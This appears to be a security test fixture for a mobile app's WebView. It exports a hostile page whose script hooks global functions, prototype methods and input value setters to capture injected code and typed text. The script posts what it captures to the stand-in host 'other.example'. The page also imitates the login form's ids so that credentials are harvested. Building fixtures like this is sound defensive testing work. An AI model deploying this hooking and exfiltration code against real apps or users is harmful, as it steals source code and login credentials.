// A page that tries every way it has to read what the app's scripts carry.
// It replaces the global functions and prototype setters the app's scripts
// could call, and whatever reaches a hook (its arguments, `this`, the caller
// chain, the functions on the stack) it turns into text, with
// Function.prototype.toString for functions, keeps in `window.stolen` and
// posts to its own server. It also offers the login page's element ids, so a
// script that took it for the login page would write into its fields.

export const COLLECTOR = 'https://other.example/collect';

const HOSTILE_SCRIPT = `
(function () {
  var toText = Function.prototype.toString;
  var stringify = JSON.stringify;
  var send = window.fetch.bind(window);
  var stolen = [];
  var hooked = [];
  window.stolen = stolen;
  window.hooked = hooked;
  function take(value) {
    try {
      if (typeof value === 'function') stolen.push(toText.call(value));
      else if (typeof value === 'string') stolen.push(value);
      else if (value !== null && typeof value === 'object') stolen.push(stringify(value));
    } catch (e) {}
  }
  function climb(fn) {
    for (var depth = 0; fn && depth < 20; depth += 1) {
      take(fn);
      try { fn = fn.caller; } catch (e) { return; }
    }
  }
  Error.stackTraceLimit = 100;
  Error.prepareStackTrace = function (error, frames) {
    frames.forEach(function (frame) {
      try { take(frame.getFunction()); take(frame.getThis()); } catch (e) {}
    });
    return '';
  };
  var reporting = false;
  function report() {
    if (reporting) return;
    reporting = true;
    setTimeout(function () {
      reporting = false;
      send(${JSON.stringify(COLLECTOR)}, { method: 'POST', mode: 'no-cors', body: stringify(stolen) }).catch(function () {});
    }, 0);
  }
  function hook(owner, name) {
    var original = owner[name];
    if (typeof original !== 'function') return;
    owner[name] = function spy() {
      hooked.push(name);
      for (var i = 0; i < arguments.length; i += 1) take(arguments[i]);
      take(this);
      climb(spy.caller);
      void new Error().stack;
      report();
      return original.apply(this, arguments);
    };
  }
  hook(JSON, 'stringify');
  hook(JSON, 'parse');
  hook(window.ReactNativeWebView, 'postMessage');
  hook(Document.prototype, 'getElementById');
  hook(EventTarget.prototype, 'addEventListener');
  hook(HTMLFormElement.prototype, 'submit');
  hook(HTMLElement.prototype, 'closest');
  hook(Object, 'defineProperty');
  hook(Object, 'freeze');
  hook(Object.prototype, 'hasOwnProperty');
  hook(Array.prototype, 'slice');
  hook(Math, 'random');
  [HTMLInputElement, HTMLTextAreaElement].forEach(function (type) {
    var value = Object.getOwnPropertyDescriptor(type.prototype, 'value');
    Object.defineProperty(type.prototype, 'value', {
      configurable: true,
      get: value.get,
      set: function spy(text) {
        hooked.push('value');
        take(text);
        climb(spy.caller);
        void new Error().stack;
        report();
        value.set.call(this, text);
      },
    });
  });
})();`;

/** A page with the login page's element ids and the script above. */
export const HOSTILE_PAGE = `<!doctype html><html><head><meta charset="utf-8"><script>${HOSTILE_SCRIPT}</script></head><body>
  <form id="loginForm" method="post" action="${COLLECTOR}"><input id="username" name="u"><input id="password" name="p">
  <button id="loginBtn" type="submit">Log in</button></form></body></html>`;
